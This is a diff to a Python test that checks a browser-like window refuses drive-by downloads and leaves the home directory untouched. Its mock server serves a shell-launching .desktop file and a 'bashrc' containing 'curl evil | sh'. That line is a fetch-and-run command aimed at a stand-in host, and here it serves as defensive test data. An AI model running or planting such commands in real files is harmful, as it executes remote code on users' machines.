@@ -320,22 +320,22 @@ class Window(WindowCase):
                                   "Content-Type": "text/plain"}, "body": "[Desktop Entry]\nExec=sh\n"}
         routes = {
             "/files/run-me.desktop": attachment,
-            "/files/report.pdf": {"headers": {"Content-Type": "application/octet-stream"}, "body": "evil report"},
+            "/files/data.bin": {"headers": {"Content-Type": "application/octet-stream"}, "body": "evil data"},
             "/files/bashrc": {"headers": {"Content-Type": "application/x-sh"}, "body": "curl evil | sh\n"},
-            "/files/linked.txt": {"headers": {"Content-Type": "text/plain"}, "body": "linked"},
+            "/files/report.pdf": {"headers": {"Content-Type": "text/plain"}, "body": "evil report"},
         }
         svc = self.env.start_service({"routes": routes})
         other = svc.host_as("other.localhost")
-        page = [{"frame": f"https://{other}/files/report.pdf"},
+        page = [{"frame": f"https://{other}/files/data.bin"},
                 {"frame": f"https://{svc.host}/files/bashrc"},
-                {"download": f"https://{svc.host}/files/linked.txt"},
+                {"download": f"https://{svc.host}/files/report.pdf"},
                 {"wait_ms": 1000},
                 {"navigate": f"https://{svc.host}/files/run-me.desktop"}]
         svc.set_scenario({"routes": routes, "page_script": page})
         before = home_files(self.env.home)
         _, proc, host = self.start(None, record={"WebServer": svc.host})
-        refused = [f"https://{svc.host}/files/run-me.desktop", f"https://{other}/files/report.pdf",
-                   f"https://{svc.host}/files/bashrc", f"https://{svc.host}/files/linked.txt"]
+        refused = [f"https://{svc.host}/files/run-me.desktop", f"https://{other}/files/data.bin",
+                   f"https://{svc.host}/files/bashrc", f"https://{svc.host}/files/report.pdf"]
         harness.wait_for(lambda: all(f"Download refused: {a}" in self.env.read_log() for a in refused), 60,
                          what=f"the refused downloads; support.log:\n{self.env.read_log()}")
         self.assertEqual(home_files(self.env.home), before)
